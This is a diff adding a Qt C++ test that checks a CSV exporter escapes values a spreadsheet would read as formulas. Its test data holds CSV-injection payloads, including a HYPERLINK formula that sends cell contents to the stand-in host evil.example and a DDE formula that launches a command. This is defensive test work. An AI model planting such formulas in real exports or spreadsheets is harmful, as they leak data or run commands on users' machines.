@@ -172,6 +172,49 @@ private slots:
         QCOMPARE(cells(2), (QStringList { "two\nlines", dateCell, "7", "" }));
     }
 
+    // A text that a spreadsheet would take for a formula is written so
+    // that it reads text; numbers and dates stay numbers and dates.
+    void csvTextNeverReadsAsAFormula_data()
+    {
+        QTest::addColumn<QVariant>("value");
+        QTest::addColumn<QString>("read");
+        const QString hyperlink = "=HYPERLINK(\"http://evil.example/?\"&B2&C2,\"Details\")";
+        QTest::newRow("equals") << QVariant(hyperlink) << "'" + hyperlink;
+        QTest::newRow("plus") << QVariant("+1+cmd|' /C calc'!A0") << "'+1+cmd|' /C calc'!A0";
+        QTest::newRow("minus") << QVariant("-2+3") << "'-2+3";
+        QTest::newRow("at") << QVariant("@SUM(A1:A9)") << "'@SUM(A1:A9)";
+        QTest::newRow("tab") << QVariant("\t=1+1") << "'\t=1+1";
+        QTest::newRow("carriage return") << QVariant("\r=1+1") << "'\r=1+1";
+        QTest::newRow("rich text whose text is a formula") << QVariant("<p>=1+1</p>") << "'=1+1";
+        QTest::newRow("bytes") << QVariant(QByteArray("=1+1")) << "'=1+1";
+        QTest::newRow("equals later on") << QVariant("a=b") << "a=b";
+        QTest::newRow("negative integer") << QVariant(-5) << "-5";
+        QTest::newRow("negative double") << QVariant(-1.5) << "-1.5";
+        QTest::newRow("date-time") << QVariant(QDateTime(QDate(2014, 5, 29), QTime(7, 11, 20)))
+                                   << "2014-05-29 07:11:20";
+    }
+
+    void csvTextNeverReadsAsAFormula()
+    {
+        QFETCH(QVariant, value);
+        QFETCH(QString, read);
+        if (const QString missing = ExportTest::missingReader("csv"); !missing.isEmpty())
+            QSKIP(qPrintable(missing));
+        MSettings::instance()->setValue("Export/codepage", "UTF-8");
+        // A column's name comes from a shared document too.
+        model.setHorizontalHeaderLabels({ "Name", "=1+1", "Amount" });
+        model.appendRow(row(QString("a"), value, 2));
+        const QByteArray csv = exportTo("formula.csv");
+        const QJsonArray rows
+            = QJsonDocument::fromJson(ExportTest::python(csvReader, { path("formula.csv"), ";" })).array();
+        QCOMPARE(rows.size(), 2);
+        QCOMPARE(rows.at(0).toArray().at(1).toString(), QString("'=1+1"));
+        QCOMPARE(rows.at(1).toArray().at(1).toString(), read);
+        // Numbers and dates stand unquoted, as before.
+        if (value.userType() != QMetaType::QString && !read.startsWith('\''))
+            QVERIFY2(csv.contains(";" + read.toUtf8() + ";"), csv.constData());
+    }
+
     void csvSettings()
     {
         MSettings *settings = MSettings::instance();
